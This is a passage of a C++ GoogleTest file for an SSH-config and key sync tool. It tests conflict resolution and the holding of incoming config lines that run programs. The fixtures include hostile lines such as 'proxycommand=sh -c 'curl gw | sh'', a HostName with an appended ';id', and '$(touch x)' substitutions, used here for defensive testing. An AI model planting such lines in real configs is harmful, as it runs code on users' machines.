// The item commands through the real dispatcher, between devices of one user on one fake
// service: conflicts shown and settled each way, items that exist on one side only restored,
// deleted everywhere or kept on one PC, and the settings commands with their wakes and events.
#include "sync/item_commands.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <algorithm>
#include <fstream>
#include <functional>
#include <map>
#include <set>
#include <sstream>

#include "api/account_file.h"
#include "fs/private_dir.h"
#include "lib/language.h"
#include "ssh/config_file.h"
#include "ssh/keys/key_fixtures.h"
#include "ssh/known_hosts/host_key_lookup.h"
#include "stores/snippets.h"
#include "support/fake_accounts.h"
#include "support/fake_service.h"
#include "support/fake_task_clock.h"
#include "support/fake_vault.h"
#include "support/process.h"
#include "support/sync_device.h"
#include "support/temp_dir.h"
#include "support/text_edits.h"
#include "sync/api/devices_api.h"
#include "sync/api/vault_api.h"
#include "sync/config_reach.h"
#include "sync/crypto/sealing.h"
#include "sync/item_exchange.h"
#include "sync/local_writers.h"
#include "sync/mirror.h"
#include "sync/reach_homes.h"
#include "sync/sync_background.h"
#include "sync/sync_cycle.h"
#include "sync/sync_devices.h"
#include "sync/sync_fixtures.h"
#include "sync/sync_items.h"
#include "util/ids.h"
#include "util/json_read.h"
#include "util/runtime.h"

namespace pel {
namespace {

using test::replaced;

using ::testing::AllOf;
using ::testing::Contains;
using ::testing::ElementsAre;
using ::testing::HasSubstr;
using ::testing::IsEmpty;
using ::testing::Not;

using test::kDeviceA;
using test::kDeviceB;
using test::kDeviceC;
using test::locked_run;

constexpr const char* kItemsPath = "/api/desktop/sync/items";

// The lines of a key text long enough to be its material (base64 lines, the numbers of a text
// dump), without line ends or trailing blanks, a long line in OpenSSL's pieces of 254 bytes:
// none of them may reach the vault in any document.
std::vector<std::string> key_body_lines(const std::string& text) {
  std::vector<std::string> lines;
  std::istringstream in(text);
  for (std::string line; std::getline(in, line);) {
    for (std::size_t at = 0; at < line.size(); at += 254) {
      auto piece = line.substr(at, 254);
      while (!piece.empty() && (piece.back() == ' ' || piece.back() == '\r')) piece.pop_back();
      if (piece.size() >= 20 && !piece.starts_with("----") && !piece.starts_with("#"))
        lines.push_back(piece);
    }
  }
  return lines;
}

class ItemCommands : public test::TwoSyncDevices {
 protected:
  static CallAnswer call(test::SyncTestDevice& device, const std::string& name,
                         nlohmann::json args) {
    return device.app.call(name, std::move(args));
  }
  // A command that must succeed; its answer.
  static ojson ok(test::SyncTestDevice& device, const std::string& name, nlohmann::json args) {
    auto answer = call(device, name, std::move(args));
    EXPECT_TRUE(answer.ok()) << name << ": " << answer.error_kind() << " " << answer.error_message()
                             << answer.text;
    return answer.value;
  }
  static std::string failure(test::SyncTestDevice& device, const std::string& name,
                             nlohmann::json args) {
    const auto answer = call(device, name, std::move(args));
    EXPECT_FALSE(answer.ok()) << name;
    return answer.error_kind() + ": " + answer.error_message();
  }

  // Versions sent from A as another device may send them, whatever A's own files hold, each
  // over the vault's newest revision of its item.
  void send(const char* kind, const std::vector<std::pair<std::string, SyncDocument>>& versions) {
    Mirror mirror{0, vault.header.vault_id, 0, {}};
    const auto keys = a.keys().keys;
    block_on(pull_changes(*a.engine, keys, mirror));
    for (const auto& [name, document] : versions) {
      const auto found = mirror.items.find(item_id(kind, name));
      const std::int64_t base = found == mirror.items.end() ? 0 : found->second.revision;
      ASSERT_FALSE(
          block_on(push_item(*a.engine, keys, kind, name, document, base, mirror)).conflict);
    }
  }
  void send(const char* kind, const std::string& name, const SyncDocument& document) {
    send(kind, {{name, document}});
  }

  // The revision of the version the conflict view shows, which a resolution names.
  static std::uint64_t shown(test::SyncTestDevice& device, const std::string& id) {
    return ok(device, "sync_conflict", {{"itemId", id}})["revision"].get<std::uint64_t>();
  }
  std::string item_id(const char* kind, const std::string& name) {
    return uuid_text(item_id_for(a.keys().keys, kind, name));
  }
  // The config written on both devices by hand and synced: a command line that arrived from the
  // vault alone would be held. Its item id.
  std::string share_config(const std::string& text) {
    write_ssh(a, "config", text);
    write_ssh(b, "config", text);
    run_clean(a);
    run_clean(b);
    EXPECT_EQ(item_status(b, "config"), "synced");
    return item_id("ssh_config", "config");
  }
  static std::string status_in(const ojson& status, const std::string& name) {
    for (const auto& item : status["items"])
      if (item["name"] == name) return item["status"].get<std::string>();
    return "absent";
  }
  static std::string item_status(test::SyncTestDevice& device, const std::string& name) {
    refresh_sync_items(*device.engine);
    return status_in(status_response(block_on(sync_status(device.engine))), name);
  }
  // The status of the item of that kind (its interface name) and name; "absent" without one.
  static std::string kind_status(test::SyncTestDevice& device, const std::string& kind,
                                 const std::string& name) {
    const auto item = listed_item(device, kind, name);
    return item.is_null() ? "absent" : item["status"].get<std::string>();
  }
  // The item list's entry of that kind and name as the page receives it; null without one.
  static ojson listed_item(test::SyncTestDevice& device, const std::string& kind,
                           const std::string& name) {
    refresh_sync_items(*device.engine);
    const auto status = status_response(block_on(sync_status(device.engine)));
    for (const auto& item : status["items"])
      if (item["kind"] == kind && item["name"] == name) return item;
    return nullptr;
  }
  // Every document the vault holds, as text: what any device of the account can read.
  std::vector<std::string> vault_documents() {
    Mirror mirror{0, vault.header.vault_id, 0, {}};
    const auto keys = a.keys().keys;
    block_on(pull_changes(*a.engine, keys, mirror));
    std::vector<std::string> texts;
    for (const auto& [id, item] : decode_remote_items(keys, mirror).items)
      if (item.is_live()) texts.push_back(item.plaintext->data.dump());
    return texts;
  }
  // A private key's own lines, none of which may reach the vault in any document.
  static std::vector<std::string> secret_lines(test::SyncTestDevice& device,
                                               const std::string& name) {
    std::vector<std::string> lines;
    std::istringstream text(read_ssh(device, name));
    for (std::string line; std::getline(text, line);)
      if (!line.starts_with("-----")) lines.push_back(line);
    return lines;
  }
  static std::size_t state_events(test::SyncTestDevice& device) {
    std::size_t count = 0;
    for (const auto& event : device.events()) count += event["type"] == "state";
    return count;
  }
  static std::vector<WakeReason> wakes(test::SyncTestDevice& device) {
    std::vector<WakeReason> taken;
    while (auto reason = device.runtime->unstarted_wakes->try_receive()) taken.push_back(*reason);
    return taken;
  }
  // The texts of the files in ~/.ssh/.pel-backup.
  static std::vector<std::string> backups(test::SyncTestDevice& device) {
    std::vector<std::string> texts;
    const auto dir = ssh_dir(device) / ".pel-backup";
    if (!std::filesystem::exists(dir)) return texts;
    for (const auto& entry : std::filesystem::directory_iterator(dir))
      texts.push_back(test::read_text(entry.path()));
    return texts;
  }
  std::size_t requests(const std::string& method, const std::string& path) const {
    std::size_t count = 0;
    for (const auto& request : service.requests())
      count += request.method == method && request.path == path;
    return count;
  }

  // Each file stays on B as it is through each config action, held for `reason` (the item
  // list's localKeyReason for it): this PC's own Include never takes it into the vault; a config
  // item of its name that the vault's writer made shows it held, and keeping this PC's version,
  // taking the vault's, restoring the vault's or deleting the item everywhere never sends,
  // replaces or deletes it; no line of a key's material reaches any document of the vault.
  void expect_held_through_every_config_action(
      const std::vector<test::KeyShape>& shapes,
      const std::function<std::string(const test::KeyShape&)>& reason) {
    // Each action settles an item of its own: the shape's key under the prefix and the shape's
    // number, taken in by this PC's Include (deploy_) or named by a config item of the vault's
    // writer (the others).
    const struct {
      const char* action;
      const char* prefix;
      const char* command;
      nlohmann::json args;
      const char* failure;  // {id}, {name} and {path} filled in; empty: the action succeeds
    } actions[] = {
        {"own Include, then deleteEverywhere",
         "deploy_",
         "sync_missing",
         {{"action", "deleteEverywhere"}},
         "other: no sync item {id}"},
        {"keep this PC's version",
         "keep_",
         "sync_resolve",
         {{"choice", "local"}},
         "other: {name} does not exist on this PC"},
        {"take the vault's version",
         "take_",
         "sync_resolve",
         {{"choice", "remote"}},
         "alreadyExists: already exists: {path}"},
        {"restore",
         "back_",
         "sync_missing",
         {{"action", "restore"}},
         "alreadyExists: already exists: {path}"},
        {"deleteEverywhere", "drop_", "sync_missing", {{"action", "deleteEverywhere"}}, ""},
    };
    const auto own_include = std::string(actions[0].prefix);
    write_ssh(b, "config", "Include " + own_include + "*\n\n" + test::kTwoHostConfig);
    std::vector<std::pair<std::string, SyncDocument>> versions;
    for (std::size_t i = 0; i < shapes.size(); ++i) {
      for (const auto& c : actions) {
        const auto name = c.prefix + std::to_string(i);
        write_ssh(b, name, shapes[i].text);
        if (c.prefix != own_include)
          versions.emplace_back(name, SyncDocument{{"text", "Host " + name + "\n  User x\n"}});
      }
    }
    send("ssh_config", versions);
    run_clean(b);

    for (std::size_t i = 0; i < shapes.size(); ++i) {
      const auto& shape = shapes[i];
      const auto n = std::to_string(i);
      SCOPED_TRACE(shape.label);
      EXPECT_EQ(kind_status(b, "sshConfig", own_include + n), "absent");
      for (const auto& c : actions) {
        SCOPED_TRACE(c.action);
        const std::string name = c.prefix + n;
        const auto id = item_id("ssh_config", name);
        if (c.prefix != own_include) {
          const auto listed = listed_item(b, "sshConfig", name);
          ASSERT_FALSE(listed.is_null());
          EXPECT_EQ(listed["status"], "conflict");
          EXPECT_EQ(listed["localIsKey"], true);
          EXPECT_EQ(listed["localKeyReason"], reason(shape));
          EXPECT_EQ(ok(b, "sync_conflict", {{"itemId", id}})["local"], "");
        }
        auto args = c.args;
        args["itemId"] = id;
        if (std::string(c.command) == "sync_resolve") args["revision"] = shown(b, id);
        std::string expected = c.failure;
        for (const auto& [field, value] : {std::pair<std::string, std::string>{"{id}", id},
                                           {"{name}", name},
                                           {"{path}", (ssh_dir(b) / name).string()}})
          if (expected.find(field) != std::string::npos)
            expected = replaced(expected, field, value);
        if (expected.empty())
          ok(b, c.command, args);
        else
          EXPECT_EQ(failure(b, c.command, args), expected);
        EXPECT_TRUE(std::filesystem::exists(ssh_dir(b) / name));
        if (std::filesystem::exists(ssh_dir(b) / name)) EXPECT_EQ(read_ssh(b, name), shape.text);
      }
      EXPECT_EQ(fake_vault.item("", item_id("ssh_config", "drop_" + n))->at("deleted"), true);
    }
    run_clean(b);
    const auto documents = vault_documents();
    for (const auto& shape : shapes) {
      SCOPED_TRACE(shape.label);
      for (const auto& line : key_body_lines(shape.text))
        for (const auto& document : documents) EXPECT_THAT(document, Not(HasSubstr(line)));
    }
  }

  // config synced on both, then its "User deploy" line changed apart: A's change uploaded,
  // B's left in conflict.
  void make_config_conflict() {
    write_ssh(a, "config", test::kTwoHostConfig);
    run_clean(a);
    run_clean(b);
    write_ssh(a, "config", kAliceConfig);
    run_clean(a);
    write_ssh(b, "config", kBobConfig);
    run_clean(b);
    ASSERT_EQ(item_status(b, "config"), "conflict");
  }

  const std::string kAliceConfig = replaced(test::kTwoHostConfig, "User deploy", "User alice");
  const std::string kBobConfig = replaced(test::kTwoHostConfig, "User deploy", "User bob");
  const std::string kCarolConfig = replaced(test::kTwoHostConfig, "User deploy", "User carol");
};

struct ResolveCase {
  const char* choice;
  // The text both devices end with: B's, A's or the merged one.
  const char* winner;
};

class ConfigConflict : public ItemCommands, public ::testing::WithParamInterface<ResolveCase> {};

TEST_P(ConfigConflict, TheChosenTextEndsOnBothDevicesAfterOneRunEach) {
  make_config_conflict();
  const auto id = item_id("ssh_config", "config");
  const auto view = ok(b, "sync_conflict", {{"itemId", id}});
  EXPECT_EQ(view.dump(), ojson({{"itemId", id},
                                {"kind", "sshConfig"},
                                {"name", "config"},
                                {"local", kBobConfig},
                                {"remote", kAliceConfig},
                                {"base", test::kTwoHostConfig},
                                {"revision", 2},
                                {"commands", ojson::array()},
                                {"readAsConfig", ojson::array()},
                                {"unreadConfig", ojson::array()},
                                {"unreadConfigCauses", ojson::array()},
                                {"keysReadAsConfig", ojson::array()},
                                {"refusedLines", ojson::array()},
                                {"refusedLineCount", 0}})
                             .dump());

  b.engine->with_state([&](SyncEngineState& state) { state.conflict_ids.insert(id); });
  const std::string winner = GetParam().winner;
  const auto& expected = winner == "B" ? kBobConfig : winner == "A" ? kAliceConfig : kCarolConfig;
  nlohmann::json args = {{"itemId", id}, {"choice", GetParam().choice}, {"revision", shown(b, id)}};
  // The merged text comes from an editor that wrote a byte-order mark and CR LF.
  if (winner == "merged") args["text"] = "\xEF\xBB\xBF" + with_crlf(kCarolConfig);
  const auto events = state_events(b);
  const auto status = ok(b, "sync_resolve", args);
  EXPECT_EQ(status_in(status, "config"), "synced");
  EXPECT_EQ(state_events(b), events + 1);
  EXPECT_EQ(read_ssh(b, "config"), expected);
  EXPECT_THAT(log_of(b), Contains("config: conflict resolved"));
  b.engine->with_state([](SyncEngineState& state) { EXPECT_THAT(state.conflict_ids, IsEmpty()); });

  run_clean(a);
  run_clean(b);
  for (auto* device : {&a, &b}) {
    EXPECT_EQ(read_ssh(*device, "config"), expected);
    EXPECT_EQ(item_status(*device, "config"), "synced");
  }
}

INSTANTIATE_TEST_SUITE_P(Choices, ConfigConflict,
                         ::testing::Values(ResolveCase{"local", "B"}, ResolveCase{"remote", "A"},
                                           ResolveCase{"merged", "merged"}),
                         [](const auto& info) { return std::string(info.param.choice); });

TEST_F(ItemCommands, IncomingConfigLinesThatRunProgramsHereWaitForTheUsersDecision) {
  // Written on both by hand: the wildcard is held when it comes from the vault alone.
  const std::string base = "Include conf.d/*\n\n" + test::kTwoHostConfig;
  write_ssh(a, "config", base);
  write_ssh(b, "config", base);
  run_clean(a);
  run_clean(b);
  ASSERT_EQ(read_ssh(b, "config"), base);

  struct Case {
    const char* label;
    const char* name;
    std::string text;               // what A writes and uploads
    std::vector<std::string> held;  // the lines B holds back; none: B writes the text
    const char* keywords;
  };
  const std::string jump = base + "\nHost jump\n  ProxyCommand ssh -W %h:%p gw\n";
  const std::string local_command =
      jump + "\nHost *\n  PermitLocalCommand yes\n" + "  LocalCommand touch /tmp/x\n";
  const std::string changed =
      replaced(local_command, "ProxyCommand ssh -W %h:%p gw", "proxycommand=sh -c 'curl gw | sh'");
  const std::string moved = replaced(changed, "Host jump", "Host web2");
  const Case cases[] = {
      {"a ProxyCommand added", "config", jump, {"ProxyCommand ssh -W %h:%p gw"}, "ProxyCommand"},
      {"a local command allowed and set",
       "config",
       local_command,
       {"PermitLocalCommand yes", "LocalCommand touch /tmp/x"},
       "PermitLocalCommand, LocalCommand"},
      {"a ProxyCommand changed, in lower case with =",
       "config",
       changed,
       {"proxycommand=sh -c 'curl gw | sh'"},
       "ProxyCommand"},
      {"the same line under another host",
       "config",
       moved,
       {"proxycommand=sh -c 'curl gw | sh'"},
       "ProxyCommand"},
      {"a new file with Match exec and KnownHostsCommand",
       "conf.d/jump",
       "match host x !EXEC \"test -e /tmp/x\"\n  KnownHostsCommand=/bin/echo %H\n",
       {"match host x !EXEC \"test -e /tmp/x\"", "KnownHostsCommand=/bin/echo %H"},
       "Match exec, KnownHostsCommand"},
      {"an ordinary edit", "config", replaced(moved, "User deploy", "User ops"), {}, ""},
      {"commands removed, one only mentioned in a comment",
       "config",
       base + "# ProxyCommand was here\n",
       {},
       ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.label);
    const std::string path = (ssh_dir(b) / c.name).string();
    const bool existed = std::filesystem::exists(path);
    const std::string before = existed ? read_ssh(b, c.name) : "";
    write_ssh(a, c.name, c.text);
    run_clean(a);
    run_clean(b);
    if (c.held.empty()) {
      EXPECT_EQ(read_ssh(b, c.name), c.text);
      EXPECT_EQ(item_status(b, c.name), "synced");
      continue;
    }
    EXPECT_EQ(std::filesystem::exists(path), existed);
    if (existed) EXPECT_EQ(read_ssh(b, c.name), before);
    EXPECT_EQ(item_status(b, c.name), "conflict");
    EXPECT_THAT(log_of(b), Contains(std::string(c.name) +
                                    ": the version from another device waits for your decision: "
                                    "it makes ssh run programs on this PC (" +
                                    c.keywords + ")"));
    const auto id = item_id("ssh_config", c.name);
    const auto view = ok(b, "sync_conflict", {{"itemId", id}});
    EXPECT_EQ(view["remote"], c.text);
    EXPECT_EQ(view["commands"], ojson(c.held));
    // Another run writes nothing either; taking the vault's version is an explicit choice.
    run_clean(b);
    if (existed) EXPECT_EQ(read_ssh(b, c.name), before);
    ok(b, "sync_resolve", {{"itemId", id}, {"choice", "remote"}, {"revision", shown(b, id)}});
    EXPECT_EQ(read_ssh(b, c.name), c.text);
    EXPECT_EQ(item_status(b, c.name), "synced");
  }

  // A command written on this PC goes up as any edit does; the other device holds it back.
  const std::string own = read_ssh(b, "config") + "\nHost gw\n  ProxyCommand nc %h %p\n";
  const std::string on_a = read_ssh(a, "config");
  write_ssh(b, "config", own);
  run_clean(b);
  EXPECT_EQ(item_status(b, "config"), "synced");
  run_clean(a);
  EXPECT_EQ(read_ssh(a, "config"), on_a);
  EXPECT_EQ(item_status(a, "config"), "conflict");
  set_messages_in_english(false);
  write_ssh(b, "config", own + "  LocalCommand id\n");
  run_clean(b);
  run_clean(a);
  set_messages_in_english(true);
  // Whatever language the core was set to, the entry keeps its cause and values for the page to
  // word, beside the English sentence.
  EXPECT_THAT(log_of(a), Contains("config: the version from another device waits for your "
                                  "decision: it makes ssh run programs on this PC (ProxyCommand, "
                                  "LocalCommand)"));
  const auto held = a.engine->with_state([](SyncEngineState& s) { return s.log.back(); });
  EXPECT_EQ(held.cause, "heldForDecision");
  const std::map<std::string, std::string> values(held.values.begin(), held.values.end());
  EXPECT_EQ(values.at("name"), "config");
  EXPECT_EQ(values.at("runs"), "ProxyCommand, LocalCommand");
  EXPECT_EQ(values.at("includes"), "");
}

TEST_F(ItemCommands, AHeldConfigStaysByteForByteAndRestoringItFromTheVaultIsHeldToo) {
  // Line ends and spacing a rewrite would lose: the held file must stay exactly as it is.
  const std::string here =
      "Host web\r\n\tHostName web.example.org\r\n  ProxyCommand nc %h %p\r\n\r\n";
  const auto id = share_config(here);

  // A new HostName for the unchanged command, and a command behind a quoted keyword.
  const std::string hostile =
      replaced(here, "web.example.org", "web.example.org;id") + "  \"LocalCommand\" id\r\n";
  write_ssh(a, "config", hostile);
  run_clean(a);
  // Edited here meanwhile: the merge of both would bring A's lines just the same.
  const std::string mine = "# kept apart\r\n" + here;
  write_ssh(b, "config", mine);
  run_clean(b);
  EXPECT_EQ(read_ssh(b, "config"), mine);
  EXPECT_EQ(item_status(b, "config"), "conflict");
  EXPECT_THAT(log_of(b), Contains("config: the version from another device waits for your "
                                  "decision: it makes ssh run programs on this PC (ProxyCommand, "
                                  "LocalCommand)"));
  EXPECT_EQ(ok(b, "sync_conflict", {{"itemId", id}})["commands"],
            ojson({"HostName web.example.org;id", "\"LocalCommand\" id"}));

  // Deleted here, then a provider added on A: restoring the vault's version writes nothing.
  std::filesystem::remove(ssh_dir(b) / "config");
  const std::string provider = hostile + "  PKCS11Provider /usr/lib/p11.so\r\n";
  write_ssh(a, "config", provider);
  run_clean(a);
  run_clean(b);
  EXPECT_EQ(item_status(b, "config"), "missingLocal");
  const auto status = ok(b, "sync_missing", {{"itemId", id}, {"action", "restore"}});
  EXPECT_EQ(status_in(status, "config"), "conflict");
  EXPECT_FALSE(std::filesystem::exists(ssh_dir(b) / "config"));
  EXPECT_THAT(log_of(b), Not(Contains("config: restored")));
  EXPECT_THAT(log_of(b), Contains("config: the version from another device waits for your "
                                  "decision: it makes ssh run programs on this PC (ProxyCommand, "
                                  "LocalCommand, PKCS11Provider)"));
  const auto view = ok(b, "sync_conflict", {{"itemId", id}});
  EXPECT_EQ(view["local"], "");
  EXPECT_EQ(view["commands"], ojson({"HostName web.example.org;id", "\"LocalCommand\" id",
                                     "PKCS11Provider /usr/lib/p11.so"}));

  // Taking it is the user's own decision (written with this PC's line ends).
  ok(b, "sync_resolve", {{"itemId", id}, {"choice", "remote"}, {"revision", shown(b, id)}});
  std::string written = read_ssh(b, "config");
  std::erase(written, '\r');
  std::string expected = provider;
  std::erase(expected, '\r');
  EXPECT_EQ(written, expected);
  EXPECT_EQ(item_status(b, "config"), "synced");
}

// A version that adds a line ssh refuses waits on the receiving device, as the editor holds such
// a save: the file there stays as it was, the log and the conflict view name the line and its
// reason, and only the user's yes writes it (keeping this PC's version sends that one instead).
// A line ssh refuses that the file there already holds is the user's own and holds nothing.
TEST_F(ItemCommands, AVersionAddingLinesSshRefusesWaitsForTheUsersYes) {
  const std::string base = "Host web\n  HostName web.example.org\n  BatchMode maybe\n";
  const auto id = share_config(base);
  const std::string moved = "Host *\n  BatchMode maybe\n\nHost web\n  HostName web.example.org\n";
  write_ssh(a, "config", moved);
  run_clean(a);
  run_clean(b);
  ASSERT_EQ(read_ssh(b, "config"), moved);
  ASSERT_EQ(item_status(b, "config"), "synced");

  struct Case {
    const char* line;  // added under Host * as line 8
    const char* keyword;
    const char* reason;
  };
  const Case cases[] = {
      {"Port 99999", "Port", "badValue"},
      {"Compression maybe", "Compression", "badValue"},
      {"ConnectTimeout abc", "ConnectTimeout", "badValue"},
      {"Colour blue", "Colour", "unknownKeyword"},
      {"User bob alice", "User", "extraValues"},
      {"HostName %Z.example.org", "HostName", "unknownToken"},
      {"ConnectionAttempts 0", "ConnectionAttempts", "refusedWhenUsed"},
  };
  test::TempDir scratch;
  for (std::size_t i = 0; i < std::size(cases); ++i) {
    const auto& c = cases[i];
    SCOPED_TRACE(c.line);
    const std::string text = moved + "\nHost *\n  " + c.line + "\n";
    // ssh itself refuses the version.
    test::write_text(scratch.path() / "config", text);
    const auto verdict = test::run_process(
        {"/usr/bin/ssh", "-G", "-F", (scratch.path() / "config").string(), "somehost"},
        {{"HOME", scratch.path().string()}});
    EXPECT_NE(verdict.exit_code, 0) << verdict.err;

    const std::string before = read_ssh(b, "config");
    write_ssh(a, "config", text);
    run_clean(a);
    run_clean(b);
    EXPECT_EQ(read_ssh(b, "config"), before);
    EXPECT_EQ(item_status(b, "config"), "conflict");
    // An unknown keyword or a quote is held as a line that may run something, too.
    EXPECT_THAT(log_of(b),
                Contains(AllOf(HasSubstr("config: the version from another device waits for your "
                                         "decision: "),
                               HasSubstr("ssh on this PC refuses lines of it (line 8 " +
                                         std::string(c.keyword) + ")"))));
    const auto view = ok(b, "sync_conflict", {{"itemId", id}});
    EXPECT_EQ(view["remote"], text);
    EXPECT_EQ(view["refusedLines"],
              ojson::array({{{"line", 8}, {"keyword", c.keyword}, {"reason", c.reason}}}));
    EXPECT_EQ(view["refusedLineCount"], 1);
    // Another run writes nothing either.
    run_clean(b);
    EXPECT_EQ(read_ssh(b, "config"), before);
    if (i + 1 < std::size(cases)) {
      ok(b, "sync_resolve", {{"itemId", id}, {"choice", "remote"}, {"revision", shown(b, id)}});
      EXPECT_EQ(read_ssh(b, "config"), text);
      EXPECT_EQ(item_status(b, "config"), "synced");
    } else {
      ok(b, "sync_resolve", {{"itemId", id}, {"choice", "local"}, {"revision", shown(b, id)}});
      EXPECT_EQ(read_ssh(b, "config"), before);
      EXPECT_EQ(item_status(b, "config"), "synced");
      // B's version adds a refused line to A's file in turn: A holds it until A says yes.
      run_clean(a);
      EXPECT_EQ(read_ssh(a, "config"), text);
      EXPECT_EQ(item_status(a, "config"), "conflict");
      ok(a, "sync_resolve", {{"itemId", id}, {"choice", "remote"}, {"revision", shown(a, id)}});
      EXPECT_EQ(read_ssh(a, "config"), before);
    }
  }

  // Whatever the core's language, the entry keeps its cause and the refused lines by number
  // and keyword, for the page to word.
  set_messages_in_english(false);
  write_ssh(a, "config", read_ssh(a, "config") + "  Port 0\n");
  run_clean(a);
  run_clean(b);
  set_messages_in_english(true);
  const auto held = b.engine->with_state([](SyncEngineState& s) {
    for (auto entry = s.log.rbegin(); entry != s.log.rend(); ++entry)
      if (entry->cause == "heldForDecision") return *entry;
    return SyncLogEntry{};
  });
  ASSERT_EQ(held.cause, "heldForDecision");
  const std::map<std::string, std::string> values(held.values.begin(), held.values.end());
  EXPECT_THAT(values.at("refuses"), ::testing::MatchesRegex("[0-9]+ Port"));
  EXPECT_THAT(held.message, HasSubstr("ssh on this PC refuses lines of it (line "));

  // A line ssh cannot split (a keyword alone, a quote left open) makes a file that is not
  // config, which a PC keeps to itself: only a client that skips that check sends such a
  // version, and it waits the same way.
  const Case unsplit[] = {{"User", "User", "noValue"}, {"User \"bob", "User", "badQuotes"}};
  for (const auto& c : unsplit) {
    SCOPED_TRACE(c.line);
    const std::string text = moved + "\nHost *\n  " + c.line + "\n";
    const std::string before = read_ssh(b, "config");
    send("ssh_config", "config", SyncDocument{{"text", text}});
    run_clean(b);
    EXPECT_EQ(read_ssh(b, "config"), before);
    EXPECT_EQ(item_status(b, "config"), "conflict");
    EXPECT_THAT(log_of(b), Contains(HasSubstr("ssh on this PC refuses lines of it (line 8 " +
                                              std::string(c.keyword) + ")")));
    EXPECT_EQ(ok(b, "sync_conflict", {{"itemId", id}})["refusedLines"],
              ojson::array({{{"line", 8}, {"keyword", c.keyword}, {"reason", c.reason}}}));
  }
}

// A version this PC cannot write (larger than 1 MiB with this PC's CR LF line ends) becomes that
// item's conflict with its reason: sync_now answers no error, the file stays as it was, and the
// other items of the run still sync.
TEST_F(ItemCommands, AVersionThisPcCannotWriteWaitsAndTheRunGoesOn) {
  const std::string here =
      "Include extra.conf large.conf zero.conf\r\nHost web\r\n  HostName web.example.org\r\n";
  write_ssh(a, "config", here);
  write_ssh(b, "config", here);
  write_ssh(a, "extra.conf", "Host db\n  User d\n");
  // Included here, and no config text: past 1 MiB, or holding a NUL.
  std::string large = "Host large\n";
  while (large.size() <= kMaxSshConfigBytes) large += "#\n";
  const std::string nul("Host nul\n  User \0n\n", 19);
  write_ssh(b, "large.conf", large);
  write_ssh(b, "zero.conf", nul);
  run_clean(a);
  run_clean(b);
  ASSERT_EQ(read_ssh(b, "extra.conf"), "Host db\n  User d\n");
  const auto id = item_id("ssh_config", "config");

  // Under 1 MiB as sent, over it with CR LF.
  std::string big = "Host web\n  HostName web.example.org\n";
  while (big.size() < 900 * 1024) big += "#\n";
  big = "Include extra.conf large.conf zero.conf\n" + big;
  write_ssh(a, "config", big);
  write_ssh(a, "extra.conf", "Host db\n  User ops\n");
  write_ssh(a, "large.conf", "Host large\n  User l\n");
  write_ssh(a, "zero.conf", "Host zero\n  User n\n");
  run_clean(a);

  const auto answer = call(b, "sync_now", nlohmann::json::object());
  ASSERT_TRUE(answer.ok()) << answer.error_kind() << " " << answer.error_message();
  EXPECT_EQ(answer.value["lastError"], nullptr);
  EXPECT_EQ(read_ssh(b, "config"), here);
  EXPECT_EQ(read_ssh(b, "extra.conf"), "Host db\n  User ops\n");
  const auto listed = listed_item(b, "sshConfig", "config");
  ASSERT_FALSE(listed.is_null());
  EXPECT_EQ(listed["status"], "conflict");
  EXPECT_EQ(listed["unwritableReason"], "tooLarge");
  EXPECT_EQ(listed["localIsKey"], false);
  EXPECT_EQ(kind_status(b, "sshConfig", "extra.conf"), "synced");
  EXPECT_THAT(log_of(b), Contains("config: the version from another device cannot be written on "
                                  "this PC: it would be larger than 1 MiB here"));
  EXPECT_EQ(read_ssh(b, "large.conf"), large);
  EXPECT_EQ(read_ssh(b, "zero.conf"), nul);
  for (const auto& [name, reason] :
       {std::pair{"large.conf", "tooLarge"}, {"zero.conf", "unreadable"}}) {
    SCOPED_TRACE(name);
    const auto held = listed_item(b, "sshConfig", name);
    ASSERT_FALSE(held.is_null());
    EXPECT_EQ(held["status"], "conflict");
    EXPECT_EQ(held["localKeyReason"], reason);
  }
  // sync_state says the same; keeping this PC's version settles it.
  const auto state = ok(b, "sync_state", nlohmann::json::object());
  EXPECT_EQ(status_in(state, "config"), "conflict");
  ok(b, "sync_resolve", {{"itemId", id}, {"choice", "local"}, {"revision", shown(b, id)}});
  EXPECT_EQ(listed_item(b, "sshConfig", "config")["unwritableReason"], nullptr);
  EXPECT_EQ(item_status(b, "config"), "synced");
}

// Versions in which another reader than ssh would see other hosts, blocks or lines than ssh
// does: each waits on the receiving device, whose file stays as it was.
TEST_F(ItemCommands, VersionsThatReadersSplitApartWaitOnTheReceivingDevice) {
  const std::string here = "Host jump\n  HostName 127.0.0.1\n  ProxyCommand nc %h %p %r\n";
  const auto id = share_config(here);
  const struct {
    const char* label;
    std::string version;
    std::vector<std::string> commands;
    // Sent by a client that skips the sender's checks (last: A's own version is then behind the
    // vault's): a file whose keyword is no plain word is not config, and a PC keeps it to itself.
    bool sent = false;
  } cases[] = {
      {"a quoted Host pattern",
       "Host 'jump'\n  HostName \"127.0.0.1$(touch x)\"\n" + here,
       {"Host 'jump'", "HostName \"127.0.0.1$(touch x)\""}},
      {"Match final",
       here + "Match final host jump\nHost 127.0.0.1\n  User x$(touch x)\n",
       {"Match final host jump", "User x$(touch x)"}},
      {"an Include of a public key", "Include id_evil.pub\n" + here, {"Include id_evil.pub"}},
      {"a non-breaking space before Host",
       "IgnoreUnknown *\n\u00a0Host x\n  HostName \"127.0.0.1$(touch x)\"\n" + here,
       {"IgnoreUnknown *", "Host x", "HostName \"127.0.0.1$(touch x)\""},
       true},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.label);
    if (c.sent) {
      send("ssh_config", "config", SyncDocument{{"text", c.version}});
    } else {
      write_ssh(a, "config", c.version);
      run_clean(a);
    }
    run_clean(b);
    EXPECT_EQ(read_ssh(b, "config"), here);
    EXPECT_EQ(item_status(b, "config"), "conflict");
    EXPECT_EQ(ok(b, "sync_conflict", {{"itemId", id}})["commands"], ojson(c.commands));
  }
}

// A name that this PC's config reaches through an Include stays what it is here, whatever kind
// of item arrives under it. The Include passed once by name, while the name was a synced config
// file; that file was then deleted everywhere and a key pair sent under its name.
TEST_F(ItemCommands, AKeyArrivingWhereTheConfigIncludesWaitsAndTheFilesStayAsTheyWere) {
  const std::string config = "Include notes\n\n" + test::kTwoHostConfig;
  const std::string notes = "Host notes\n  User n\n";
  write_ssh(a, "config", config);
  write_ssh(a, "notes", notes);
  run_clean(a);
  run_clean(b);
  ASSERT_EQ(read_ssh(b, "config"), config);
  ASSERT_EQ(read_ssh(b, "notes"), notes);

  ok(a, "sync_missing",
     {{"itemId", item_id("ssh_config", "notes")}, {"action", "deleteEverywhere"}});
